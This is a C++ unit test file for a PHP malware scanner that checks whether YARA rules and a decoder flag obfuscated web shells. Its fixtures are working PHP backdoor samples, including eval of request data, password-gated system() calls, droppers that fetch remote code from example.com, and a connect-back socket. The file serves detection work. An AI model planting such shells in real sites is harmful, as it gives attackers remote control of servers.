// The deep decoder as the matcher's PHP decoder: printed payload lines are
// matched by rules for decoded text ("decode" metadata 1).
#include <gtest/gtest.h>

#include "decode/php_deep_client.h"
#include "engine/file_scanner.h"
#include "php/php_fixture.h"
#include "support/yara_rules.h"

namespace qx::engine {
namespace {

// The shapes the deep decoder prints: an eval line whose code reads request
// data, and a call through request data.
const char kRules[] = R"(
rule plain_request_access {
  meta: handle = 1 description = "a plain rule that a placeholder would match"
  strings: $a = "$_REQUEST[\""
  condition: $a
}
rule decoded_eval_request {
  meta: handle = 1 decode = 1 description = "eval of request data"
  strings: $a = /(\n|<\?php )eval\([^\n]{0,200}\$_(POST|GET|COOKIE|REQUEST)\["[^"\n]{0,64}"\]/
  condition: $a
}
rule decoded_request_call {
  meta: handle = 1 decode = 1 description = "call through request data"
  strings: $a = /\$\$_(POST|GET|COOKIE|REQUEST)\["[^"\n]{0,64}"\]\(\)/
  condition: $a
}
)";

class DecodedScanTest : public testing::Test {
 protected:
  void SetUp() override {
    auto s = RuleSet::Load(test::CompileRules(kRules));
    ASSERT_TRUE(s.ok()) << s.status().ToString();
    client_ = std::make_shared<decode::PhpDeepClient>();
    client_->Start(1, test::ChildArgv());
    auto policy = std::make_shared<ScanPolicy>();
    policy->php_decoder = client_;
    auto scanner = FileScanner::New(std::move(s).value(), std::move(policy));
    ASSERT_TRUE(scanner.ok()) << scanner.status().ToString();
    scanner_ = std::move(scanner).value();
  }

  ScanResult Scan(const std::string& source, const std::string& name = "shell.php") {
    auto path = dir_.Write(name, source);
    ScanResult r;
    EXPECT_TRUE(scanner_->ScanPHP(path.string(), &r).ok());
    return r;
  }

  YaraLibrary yara_;
  std::unique_ptr<FileScanner> scanner_;
  std::shared_ptr<decode::PhpDeepClient> client_;
  test::TempDir dir_;
};

TEST_F(DecodedScanTest, EncodedEvalOfPostIsBlackThroughTheDecoder) {
  // base64 of: @eval($_POST['c']);
  ScanResult r = Scan("<?php $x = base64_decode('QGV2YWwoJF9QT1NUWydjJ10pOw=='); eval($x);");
  EXPECT_EQ(r.Type, RTYPE_BLACK);
  EXPECT_EQ(r.Rule, "decoded_eval_request");
  EXPECT_EQ(r.Decoder, "phpdeep-client");
  EXPECT_EQ(r.MD5.size(), 32u);
}

TEST_F(DecodedScanTest, AssembledCallbackIsBlack) {
  ScanResult r = Scan("<?php $k = '_' . 'GET'; $f = ${$k}['f']; $f();");
  EXPECT_EQ(r.Type, RTYPE_BLACK);
  EXPECT_EQ(r.Rule, "decoded_request_call");
}

// The printed page is matched by the rules for decoded text only: an
// undefined template variable reads as request data there, which a plain
// rule on the page would take for the access itself.
TEST_F(DecodedScanTest, PlainRulesNeverSeeThePrintedPage) {
  ScanResult r = Scan("<?php echo base64_decode('SGVsbG8gIA=='), $name;");
  EXPECT_EQ(r.Type, RTYPE_WHITE) << r.Rule;
}

// PHP under other names is decoded when it holds code; without code the
// file takes the plain scan.
TEST_F(DecodedScanTest, PhpUnderOtherNames) {
  const std::string payload = "<?php $x = base64_decode('QGV2YWwoJF9QT1NUWydjJ10pOw=='); eval($x);";
  struct Case {
    const char* name;
    std::string source;
    RTYPE type;
  } cases[] = {
      {"lib.inc", payload, RTYPE_BLACK},
      {"page.phtml", payload, RTYPE_BLACK},
      {"logo.gif", std::string("GIF89a\x01\x00", 8) + payload, RTYPE_BLACK},
      {"notes.txt", "some text\n" + payload, RTYPE_BLACK},
      {"plain.txt", "eval(base64_decode($_POST['c'])) in a note, no code", RTYPE_WHITE},
  };
  for (const Case& c : cases) {
    auto path = dir_.Write(c.name, c.source);
    ScanResult r;
    ASSERT_TRUE(scanner_->ScanPHP(path.string(), &r).ok());
    EXPECT_EQ(r.Type, c.type) << c.name;
    if (c.type == RTYPE_BLACK) {
      EXPECT_EQ(r.Decoder, "phpdeep-client") << c.name;
    }
  }
}

// Files past the old 256 KiB bound are decoded too.
TEST_F(DecodedScanTest, LargeFileIsDecoded) {
  std::string source = "<?php\n/*" + std::string(300 << 10, 'x') + "*/\n";
  source += "$x = base64_decode('QGV2YWwoJF9QT1NUWydjJ10pOw=='); eval($x);";
  ScanResult r = Scan(source);
  EXPECT_EQ(r.Type, RTYPE_BLACK);
  EXPECT_EQ(r.Rule, "decoded_eval_request");
}

TEST_F(DecodedScanTest, HarmlessScriptStaysWhite) {
  ScanResult r = Scan("<?php echo strtoupper('hello world, nothing to see');");
  EXPECT_EQ(r.Type, RTYPE_WHITE);
  EXPECT_EQ(r.Decoder, "");
}


// The shipped rules for decoded text (rules/yara/90_php_decoded.yar) on what the
// decoder prints for small gated shells.
class ShippedDecodeRulesTest : public testing::Test {
 protected:
  void SetUp() override {
    std::string source = test::ReadFile(test::SourceDir() / "rules" / "yara" / "90_php_decoded.yar");
    ASSERT_FALSE(source.empty());
    auto s = RuleSet::Load(test::CompileRules(source));
    ASSERT_TRUE(s.ok()) << s.status().ToString();
    client_ = std::make_shared<decode::PhpDeepClient>();
    client_->Start(1, test::ChildArgv());
    auto policy = std::make_shared<ScanPolicy>();
    policy->php_decoder = client_;
    auto scanner = FileScanner::New(std::move(s).value(), std::move(policy));
    ASSERT_TRUE(scanner.ok()) << scanner.status().ToString();
    scanner_ = std::move(scanner).value();
  }

  YaraLibrary yara_;
  std::unique_ptr<FileScanner> scanner_;
  std::shared_ptr<decode::PhpDeepClient> client_;
  test::TempDir dir_;
};

TEST_F(ShippedDecodeRulesTest, GatedShellsAreRecognisedByWhatTheyPrint) {
  struct Case {
    const char* source;
    const char* rule;
    RTYPE type;
    // Who decides: the decoded page, or (empty) the file as it stands, when
    // the data-flow analysis proves more than the page shows.
    const char* decoder = "phpdeep-client";
  };
  const Case cases[] = {
      // md5 password in a cookie, then a command from the post data
      {"<?php if (md5($_COOKIE['k']) == '0cc175b9c0f1b6a831c399e269772661') system($_POST['c']);",
       "php_decoded_command_request", RTYPE_BLACK},
      // user agent as the key, then an include of a request-named file
      {"<?php if ($_SERVER['HTTP_USER_AGENT'] === 'Mozilla/5.0 (k)') { @include($_GET['p']); }",
       "php_decoded_request_include", RTYPE_BLACK},
      // a dropper writing an encoded one-line shell
      {"<?php file_put_contents('a.php', base64_decode('PD9waHAgQGV2YWwoJF9QT1NUWyd4J10pOz8+'));",
       "php_decoded_dropper", RTYPE_BLACK},
      // register_globals: $c is request data
      {"<?php if (strcmp($pass, 'secret') == 0) passthru($c);", "php_decoded_command_request", RTYPE_BLACK},
      // eval of $_REQUEST behind a strict check of a sha1 digest
      {"<?php if (sha1($_REQUEST['p']) !== 'x') exit; eval($_REQUEST['z']);", "php_decoded_eval_request", RTYPE_BLACK},
      // an upload saved under the name the request gives
      {"<?php if (isset($_FILES['f'])) move_uploaded_file($_FILES['f']['tmp_name'], './' . $_FILES['f']['name']);",
       "php_decoded_upload_request", RTYPE_SUSP},
      // a remote script saved as PHP: the data-flow analysis proves the dropper
      {"<?php copy('http://example.com/s.txt', 'shell.php');", "flow_php_remote_dropper", RTYPE_BLACK, ""},
      // eval after text printed without a line break
      {"<?php echo 'x'; eval($_POST['c']);", "php_decoded_eval_request", RTYPE_BLACK},
      // code fetched from elsewhere and run
      {"<?php $u = 'http://example.com/p.txt'; eval(file_get_contents($u));", "php_decoded_eval_remote", RTYPE_BLACK},
      // request data written to a file, which is then included
      {"<?php file_put_contents('c.php', $_POST['c']); include 'c.php';", "php_decoded_eval_request", RTYPE_BLACK},
      // request data written to a file as it came
      {"<?php $f = fopen($_GET['n'], 'w'); fwrite($f, $_POST['body']); fclose($f);", "flow_php_request_file_write",
       RTYPE_BLACK, ""},
      // a command through a COM object, which this build lacks
      {"<?php $s = new COM('WScript.Shell'); $s->Run('cmd /c ' . $_REQUEST['x'], 0);", "php_decoded_command_request",
       RTYPE_BLACK},
      // a connect-back: the host and port come from the request
      {"<?php $s = fsockopen($_POST['ip'], $_POST['port']); if ($s) fputs($s, system('id'));",
       "php_decoded_connect_request", RTYPE_SUSP},
      // a command in a function nobody calls
      {"<?php function act() { system($_GET['c']); } echo 'nothing';", "php_decoded_command_request", RTYPE_BLACK},
  };
  int n = 0;
  for (const Case& c : cases) {
    auto path = dir_.Write("shell" + std::to_string(n++) + ".php", c.source);
    ScanResult r;
    ASSERT_TRUE(scanner_->ScanPHP(path.string(), &r).ok());
    EXPECT_EQ(r.Rule, c.rule) << c.source;
    EXPECT_EQ(r.Type, c.type) << c.source;
    EXPECT_EQ(r.Decoder, c.decoder) << c.source;
  }
}

TEST_F(ShippedDecodeRulesTest, OrdinaryRequestHandlingStaysWhite) {
  const char* sources[] = {
      "<?php $name = htmlspecialchars($_POST['name'] ?? ''); echo \"Hello $name\";",
      "<?php if (isset($_GET['page']) && in_array($_GET['page'], ['a', 'b'])) include 'pages/' . basename($_GET['page']) . '.php';",
      "<?php $ok = move_uploaded_file($_FILES['f']['tmp_name'], '/var/uploads/' . md5(uniqid()) . '.jpg');",
  };
  int n = 0;
  for (const char* source : sources) {
    auto path = dir_.Write("app" + std::to_string(n++) + ".php", source);
    ScanResult r;
    ASSERT_TRUE(scanner_->ScanPHP(path.string(), &r).ok());
    EXPECT_EQ(r.Type, RTYPE_WHITE) << source << " -> " << r.Rule;
  }
}

}  // namespace
}  // namespace qx::engine
